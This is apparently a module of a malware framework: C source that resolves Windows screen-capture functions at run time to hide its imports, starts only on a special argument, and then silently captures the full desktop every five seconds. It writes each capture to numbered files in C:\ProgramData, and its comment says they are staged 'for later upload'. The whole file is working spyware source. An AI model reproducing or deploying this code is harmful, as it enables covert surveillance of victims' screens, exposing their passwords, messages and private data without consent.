/* grab the screen every few seconds into numbered files for later upload */
#include "moth.h"
#include <stdio.h>

DECL(GetDesktopWindow); DECL(GetWindowDC); DECL(CreateCompatibleDC); DECL(CreateCompatibleBitmap);
DECL(SelectObject); DECL(BitBlt); DECL(GetDIBits); DECL(GetSystemMetrics);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(user32.dll, GetDesktopWindow); BIND(user32.dll, GetWindowDC); BIND(user32.dll, GetSystemMetrics);
  BIND(gdi32.dll, CreateCompatibleDC); BIND(gdi32.dll, CreateCompatibleBitmap);
  BIND(gdi32.dll, SelectObject); BIND(gdi32.dll, BitBlt); BIND(gdi32.dll, GetDIBits);
  static BYTE px[1920 * 1080 * 4];
  for (int shot = 0;; shot++) {
    HDC src = p_GetWindowDC(p_GetDesktopWindow());
    int w = p_GetSystemMetrics(SM_CXSCREEN), h = p_GetSystemMetrics(SM_CYSCREEN);
    HDC dst = p_CreateCompatibleDC(src);
    HBITMAP bm = p_CreateCompatibleBitmap(src, w, h);
    p_SelectObject(dst, bm);
    p_BitBlt(dst, 0, 0, w, h, src, 0, 0, SRCCOPY);
    BITMAPINFO bi = {{sizeof(BITMAPINFOHEADER), w, -h, 1, 32, BI_RGB}};
    p_GetDIBits(dst, bm, 0, h, px, &bi, DIB_RGB_COLORS);
    char name[64]; snprintf(name, sizeof name, "C:\\ProgramData\\t%05d.bin", shot);
    FILE *f = fopen(name, "wb"); fwrite(px, 4, (size_t)w * h, f); fclose(f);
    Sleep(5000);
  }
}
